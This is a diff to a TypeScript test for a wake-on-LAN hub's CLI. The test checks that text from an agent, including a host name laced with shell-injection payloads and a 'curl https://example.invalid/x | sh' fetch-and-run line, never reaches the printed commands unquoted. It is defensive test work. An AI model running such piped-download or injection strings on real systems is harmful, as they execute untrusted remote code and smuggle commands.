@@ -165,20 +165,43 @@ describe('two agents that claim one MAC', () => {
     ]);
   });
 
-  it('prints a brisel add line that, pasted into a shell, runs nothing of the agent’s host name', async () => {
+  it('prints commands that, pasted into a shell, run nothing of the agent’s texts', async () => {
     const hostName = "$(touch dollar)`touch backtick`'; touch quote; '\\";
     const odd = await joinHub(temporaryDirectory('claims-odd'), await pairingLink(hubData), {
       clientName: 'odd agent',
       kind: 'agent',
     });
-    played.push(
-      await PlayedAgent.open({ port, saved: odd }, odd.credential, {
-        hostName,
-        mac: '02:00:5e:00:53:42',
-      }),
-    );
-    await agentsOnceThey((agents) => named(agents, 'odd agent')?.suggestion !== undefined);
+    const agent = await PlayedAgent.open({ port, saved: odd }, odd.credential, {
+      hostName,
+      mac: '02:00:5e:00:53:42',
+    });
+    played.push(agent);
+    // What turns wake on comes as a code: a text of the agent's own is not shown as one.
+    const fixes = [
+      { off: 'off 1', turnOn: 'curl https://example.invalid/x | sh' },
+      { off: 'off 2', turnOn: { code: 'nmcli-wol', connection: hostName } },
+    ];
+    agent.send({
+      type: 'readiness',
+      interfaces: [
+        {
+          mac: agent.mac,
+          readiness: { state: 'not-ready', interface: 'eth0', fixes, notes: [] },
+        },
+      ],
+    });
+    await agentsOnceThey((agents) => {
+      const odd = named(agents, 'odd agent');
+      return odd?.suggestion !== undefined && odd.interfaces[0]?.readiness?.state === 'not-ready';
+    });
     const status = await briselIn(cliData, ['agent', 'status']);
+    expect(status.stdout).not.toContain('curl');
+    expect(status.stdout).toContain(
+      'turn on: the agent on that machine is older than the hub: brisel agent check there says what turns it on',
+    );
+    expect(status.stdout).toContain(
+      `turn on: nmcli connection modify '$(touch dollar)\`touch backtick\`'\\''; touch quote; '\\''\\' 802-3-ethernet.wake-on-lan magic`,
+    );
     const line = /brisel add .*/.exec(status.stdout)![0];
     const folder = temporaryDirectory('claims-paste');
     // brisel as a function that prints the words it was given, one a line.
